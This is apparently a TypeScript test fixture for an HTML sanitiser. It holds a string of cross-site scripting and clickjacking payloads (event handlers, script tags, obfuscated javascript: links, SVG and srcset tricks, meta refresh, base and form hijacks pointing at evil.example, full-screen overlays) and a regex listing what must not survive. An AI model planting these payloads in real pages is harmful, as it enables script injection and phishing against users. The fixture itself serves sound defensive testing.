/**
 * Server HTML with every trick the sanitiser must take out, around a safe text
 * ("Chào bạn"), a safe link ("Ưu đãi" to https://izub.example/uu-dai) and a
 * harmless style. Every hostile part names "steal" or "evil.example", so what is
 * left of it shows up in `HOSTILE_LEFTOVERS`.
 */
export const HOSTILE_HTML = [
  '<p onclick="steal()">Chào <b>bạn</b></p>',
  '<script>steal()</script>',
  '<style>p{display:none}</style>',
  '<iframe src="https://evil.example"></iframe>',
  '<form action="https://evil.example"><input name="x"><button formaction="https://evil.example">Gửi</button></form>',
  '<a href="javascript:steal()">js</a>',
  '<a href=" JaVa\tScRiPt:steal()">js2</a>',
  '<a href="a1:steal">a1</a>',
  '<img src="data:image/png;base64,AAAA" onerror="steal()">',
  '<a href="https://izub.example/uu-dai" onmouseover="steal()" target="_top" ping="https://evil.example/ping">Ưu đãi</a>',
  // An image map links outside the anchors.
  '<map name="m"><area shape="rect" coords="0,0,400,400" href="https://evil.example/area"></map>',
  '<img src="/files/content/images/khung.png" usemap="#m" alt="khung">',
  // A fake screen drawn over the app.
  '<div style="position: fixed; inset: 0; top: 0; left: 0; z-index: 2147483647; color: red">Lớp phủ</div>',
  '<div style="POSITION:absolute;transform:translateY(-100vh)">Lớp phủ hai</div>',
  '<dialog open>Hộp thoại giả</dialog>',
  '<div popover id="p1">Nổi</div>',
  '<svg><a xlink:href="javascript:steal()" href=" javascript:steal()"><text>svg</text></a></svg>',
  '<math href="https://evil.example/math"><mi>x</mi></math>',
  '<img srcset="/files/content/images/a.png 1x, javascript:steal() 2x" alt="">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  '<span style="color: rgb(0, 128, 0)">xanh</span>',
].join('');

/** What may not be left of `HOSTILE_HTML` after sanitising. */
export const HOSTILE_LEFTOVERS =
  /steal|evil\.example|<script|<style|<iframe|<form|<input|<button|<map|<area|<dialog|<math|<meta|<base|<object|<embed|usemap|popover|position|z-index|inset|transform|target=|ping=|\son[a-z]+=|javascript:|data:|a1:/i;
